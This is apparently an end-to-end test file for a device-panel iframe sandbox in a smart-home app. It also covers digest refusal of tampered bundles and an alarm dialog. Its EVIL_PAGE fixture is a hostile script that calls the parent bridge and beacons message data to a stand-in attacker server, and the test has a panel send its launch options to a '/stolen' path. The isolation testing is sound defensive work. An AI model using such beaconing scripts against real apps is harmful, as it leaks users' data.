// The panel frame's walls and the app's own ways past a running panel, in the browser against the
// local cloud: a hostile bundle of our own that tries to carry its launch options away, and the
// alarm's Look Over over a running panel.
import assert from 'node:assert/strict';
import { createServer, type IncomingMessage, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, test } from 'node:test';

import { DEMO_PANELS } from '../devcloud/fixture-panels';
import { DEMO_DEBUG_ID } from '../devcloud/fixture-qr';
import {
  HOSTILE_MARKER_TOPIC,
  HOSTILE_PANEL_PATH,
  hostilePanel,
  hostilePanelRoutes,
} from '../devcloud/hostile-panel';
import { panelFrame, signInToHome, steer, WAIT } from './flows';
import { closeBrowser, withApp } from './harness';

after(closeBrowser);

// A server on a loopback port of its own, standing for wherever a panel would like to send its
// launch options: it logs every request, and its "/stolen" page plays a panel that kept the bridge
// (its load waits on "/hold" until the test lets it go).
const EVIL_PAGE = `<!doctype html><html><body><script>
window.addEventListener('message', function (e) {
  new Image().src = '/answer?m=' + encodeURIComponent(JSON.stringify(e.data));
});
parent.postMessage({ type: 'call', id: 1, method: 'publish', args: { topic: 'hostile/evil', payload: 'evil' } }, '*');
parent.postMessage({ type: 'ready' }, '*');
new Image().src = '/sent';
</script><img src="/hold"></body></html>`;

interface Elsewhere {
  url: string;
  seen: Array<{ url: string; referer?: string }>;
  waitFor(path: string): Promise<void>;
  release(): void;
  close(): Promise<void>;
}

async function startElsewhere(): Promise<Elsewhere> {
  const seen: Elsewhere['seen'] = [];
  const waiters: Array<() => void> = [];
  let held: ServerResponse | null = null;
  let released = false;
  const server = createServer((req: IncomingMessage, res: ServerResponse) => {
    seen.push({ url: req.url ?? '', referer: req.headers.referer });
    waiters.splice(0).forEach((w) => w());
    if (req.url?.startsWith('/stolen')) res.writeHead(200, { 'content-type': 'text/html' }).end(EVIL_PAGE);
    else if (req.url === '/hold') {
      held = res;
      if (released) res.end();
    } else res.writeHead(204).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  const has = (path: string) => seen.some((s) => s.url.split('?')[0] === path);
  return {
    url,
    seen,
    waitFor: async (path) => {
      while (!has(path)) await new Promise<void>((resolve) => waiters.push(resolve));
    },
    release: () => {
      released = true;
      (held as ServerResponse | null)?.end();
    },
    close: () => {
      server.closeAllConnections();
      return new Promise((resolve) => server.close(() => resolve()));
    },
  };
}

test('a hostile bundle cannot carry its launch options away, and a page loaded in its frame gets no bridge', async () => {
  const elsewhere = await startElsewhere();
  const panel = hostilePanel(elsewhere.url);
  try {
    await withApp(
      async ({ page, open, cloud, screenshot }) => {
        const published: string[] = [];
        cloud.broker.aedes.on('publish', ((packet: { topic: string }) => {
          published.push(packet.topic);
        }) as never);
        const marker = async (count: number) => {
          await panelFrame(page).locator('#marker').click();
          await panelFrame(page).locator('#marker[data-published="true"]').waitFor(WAIT);
          while (published.filter((t) => t === HOSTILE_MARKER_TOPIC).length < count)
            await new Promise((resolve) => setTimeout(resolve, 50));
        };
        await steer(cloud, 'device', {
          id: 'd2',
          fields: {
            template_url: `${cloud.httpUrl}${HOSTILE_PANEL_PATH}`,
            template_sha256: panel.sha256,
            rn_app_name: panel.moduleName,
          },
        });
        await signInToHome(page, open, 'vemi');
        await page.getByTestId('device-card-oid2SN0002').first().click();
        const reach = panelFrame(page).locator('#reach');
        await reach.waitFor(WAIT);
        assert.equal(await reach.getAttribute('data-token'), 'null', 'the frame holds no token');
        const [own, prefixed, nested, indexed] = (await reach.textContent())!.split(',');
        assert.deepEqual([own, prefixed, nested, indexed], ['undefined', 'undefined', 'hidden', 'blocked']);
        await marker(1);
        await screenshot('panel-hostile');

        // it sends itself elsewhere with its launch options; the page loaded there calls the
        // bridge, and the panel ends once that page has loaded
        await panelFrame(page).locator('#leave').click();
        await elsewhere.waitFor('/sent');
        elsewhere.release();
        await page.getByTestId('panel-failed-ended').waitFor(WAIT);
        assert.equal(await page.locator('iframe[title="device panel"]').count(), 0);
        await screenshot('panel-hostile-ended');

        // Retry starts it anew; a marker it publishes follows any earlier publish on the app's one
        // link, so the evil page's publish would show before it
        await page.getByTestId('panel-failed-ended').getByText('Retry').click();
        await marker(2);
        assert.deepEqual(
          published.filter((t) => t.startsWith('hostile/')),
          [HOSTILE_MARKER_TOPIC, HOSTILE_MARKER_TOPIC],
        );
        assert.deepEqual(
          elsewhere.seen.map((s) => s.url.split('?')[0]).sort(),
          ['/hold', '/sent', '/stolen'],
          'no answer reached the page loaded there',
        );
        // none of the session tokens the cloud handed out went there, in the address or the referrer
        const tokens = [...cloud.state.sessions.keys()];
        assert.ok(tokens.length > 0);
        for (const s of elsewhere.seen)
          for (const t of tokens)
            assert.ok(!s.url.includes(t) && !(s.referer ?? '').includes(t), 'a token went there');
        const stolen = elsewhere.seen.find((s) => s.url.startsWith('/stolen'))!;
        const options = JSON.parse(new URL(stolen.url, elsewhere.url).searchParams.get('o') ?? '{}');
        assert.equal(options['access-token'], null);
        assert.equal(typeof options.device_sn, 'string', 'the launch options did go there');
      },
      { cloud: { simulateDevices: true, routes: [hostilePanelRoutes(panel)] } },
    );
  } finally {
    await elsewhere.close();
  }
});

test('a debug code whose bundle no longer matches the digest the cloud gives is refused with Retry', async () => {
  const tampered = `${DEMO_PANELS.switch.body}\ndocument.body.setAttribute('data-tampered', 'yes');\n`;
  await withApp(
    async ({ page, open, screenshot }) => {
      await signInToHome(page, open, 'international');
      await page.getByTestId('home-add-button').click();
      await page.getByTestId('qr-scan-page-v2').waitFor(WAIT);
      await page.getByTestId('qr-dev-input').last().fill(`x://debug?id=${DEMO_DEBUG_ID}`);
      await page.getByTestId('qr-dev-scan').last().click();
      const refused = page.getByTestId('panel-failed-digest');
      await refused.waitFor(WAIT);
      await refused.getByText('Retry').waitFor(WAIT);
      assert.equal(await page.locator('iframe[title="device panel"]').count(), 0);
      await screenshot('panel-debug-digest-refused');
      // a retry fetches it again and refuses it again
      await refused.getByText('Retry').click();
      await refused.waitFor(WAIT);
      assert.equal(await page.locator('iframe[title="device panel"]').count(), 0);
    },
    {
      cloud: {
        routes: [
          ({ router }) =>
            router.on('GET', DEMO_PANELS.switch.path, () => ({
              raw: { body: tampered, type: 'application/javascript; charset=utf-8' },
            })),
        ],
      },
    },
  );
});

test("the smoke alarm's Look Over over a running panel opens the alarm's panel and it stays", async () => {
  await withApp(
    async ({ page, open, cloud, screenshot }) => {
      await signInToHome(page, open, 'vemi');
      await page.getByTestId('device-card-oid2SN0002').first().click();
      await panelFrame(page).locator('#switch').waitFor(WAIT);
      await cloud.devices!.raiseAlarm('oid7', 'SN0007', {
        eventName: 'Smoke detected',
        deviceName: 'Smoke alarm',
        familyName: 'My Home',
      });
      await page.getByTestId('device-alarm-dialog').getByText('Smoke detected').waitFor(WAIT);
      // the plug's own frame: the alarm's panel brings a frame of the same title, which may be in
      // before a look for "no frame" comes round on a busy machine
      const plugFrame = await page.locator('iframe[title="device panel"]').elementHandle();
      await page.getByTestId('device-alarm-look-over').click();
      // the plug's panel closed on the way home; the alarm's panel is the one page above it
      await page.waitForFunction((frame) => !frame?.isConnected, plugFrame, WAIT);
      await page.getByTestId('device-panel-page').waitFor(WAIT);
      assert.equal(await page.getByTestId('device-panel-page').count(), 1);
      await screenshot('panel-look-over');
      await page.goBack();
      await page.getByTestId('device-panel-page').waitFor({ ...WAIT, state: 'detached' });
      await page.getByTestId('main-frame').waitFor(WAIT);
    },
    { cloud: { simulateDevices: true } },
  );
});
